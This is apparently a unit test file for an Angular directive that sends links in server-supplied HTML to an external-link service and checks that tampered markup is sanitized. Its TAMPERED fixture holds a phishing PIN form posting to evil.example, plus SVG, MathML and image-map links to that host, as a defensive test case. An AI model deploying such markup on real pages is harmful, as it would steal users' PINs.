import { Component } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { ExternalLinkService } from '@core/links';
import { ExternalLinksDirective } from './external-links.directive';
import { captureWarnings } from '../../../../testing/console';

@Component({
  imports: [ExternalLinksDirective],
  template: `
    <div tqbeExternalLinks [innerHTML]="markup"></div>
    <a class="outside" href="https://elsewhere.example">not server markup</a>
  `,
})
class HostComponent {
  readonly markup =
    'See <a href="https://www.vossmere.be/limits" target="_blank"><b>our limits</b></a>, ' +
    'call <a href="tel:+3221234567">us</a>, <a href="mailto:info@vossmere.be">this</a> or <a>nothing</a>.';
}

/** What a tampered server could send to a kit sink: a PIN form, a style, SVG, MathML and image-map links. */
const TAMPERED =
  '<p>PIN</p><style>p { display: none }</style>' +
  '<form action="https://evil.example/f"><input name="pin"><button formaction="https://evil.example/b">OK</button></form>' +
  '<svg><a href="https://evil.example/svg"><text>svg</text></a></svg>' +
  '<math><mi href="https://evil.example/math">m</mi></math>' +
  '<img usemap="#m" src="https://www.vossmere.be/x.png"><map name="m"><area shape="default" href="https://evil.example/area"></map>';

@Component({
  imports: [ExternalLinksDirective],
  template: `<div tqbeExternalLinks [innerHTML]="markup"></div>`,
})
class TamperedHostComponent {
  readonly markup = TAMPERED;
}

function setup(host: typeof HostComponent | typeof TamperedHostComponent = HostComponent) {
  const links = { openUrl: vi.fn(async (_address: string) => undefined), dial: vi.fn() };
  TestBed.configureTestingModule({ providers: [{ provide: ExternalLinkService, useValue: links }] });
  const fixture = TestBed.createComponent(host);
  fixture.detectChanges();
  const el = fixture.nativeElement as HTMLElement;
  /** Taps an element; answers whether the web view would still have followed the link. */
  const tap = (selector: string) => {
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    el.querySelector(selector)!.dispatchEvent(event);
    return !event.defaultPrevented;
  };
  return { links, tap, el };
}

describe('ExternalLinksDirective', () => {
  it('hands a web link of the markup to the external-link service instead of the web view', () => {
    const { links, tap } = setup();
    expect(tap('[tqbeExternalLinks] b')).toBe(false);
    expect(links.openUrl).toHaveBeenCalledWith('https://www.vossmere.be/limits');
  });

  it.each([
    ['a telephone link goes to the dialler', 'a[href^="tel:"]', { dial: ['tel:+3221234567'] }],
    [
      'another scheme goes to the service, whose allow-list refuses it',
      'a[href^="mailto:"]',
      { openUrl: ['mailto:info@vossmere.be'] },
    ],
    ['a link without an address does nothing', 'a:not([href])', {}],
  ])('%s, and never opens in the web view', (_, selector, calls: { dial?: string[]; openUrl?: string[] }) => {
    const { links, tap } = setup();
    expect(tap(`[tqbeExternalLinks] ${selector}`)).toBe(false);
    expect(links.dial.mock.calls).toEqual(calls.dial ? [calls.dial] : []);
    expect(links.openUrl.mock.calls).toEqual(calls.openUrl ? [calls.openUrl] : []);
  });

  it('leaves links outside its element alone', () => {
    const { links, tap } = setup();
    expect(tap('a.outside')).toBe(true);
    expect(links.openUrl).not.toHaveBeenCalled();
  });

  it('on tampered markup: no form, control or style is drawn, and no link opens in the web view', () => {
    const warnings = captureWarnings();
    const { links, tap, el } = setup(TamperedHostComponent);
    const sink = el.querySelector('[tqbeExternalLinks]')!;
    expect(sink.querySelector('p')!.textContent).toBe('PIN');
    expect(sink.querySelectorAll('form, input, button, style, svg, math')).toHaveLength(0);
    const addressed = Array.from(sink.querySelectorAll('[href]'));
    expect(addressed.length).toBeGreaterThan(0);
    for (const element of addressed) {
      const event = new MouseEvent('click', { bubbles: true, cancelable: true });
      element.dispatchEvent(event);
      expect(event.defaultPrevented, element.outerHTML).toBe(true);
    }
    expect(links.openUrl.mock.calls.map(([address]) => address)).toEqual(
      addressed.map((element) => element.getAttribute('href')),
    );
    expect(tap('[tqbeExternalLinks] p')).toBe(true);
    expect(warnings.texts.every((text) => text.startsWith('WARNING: sanitizing'))).toBe(true);
    warnings.restore();
  });
});
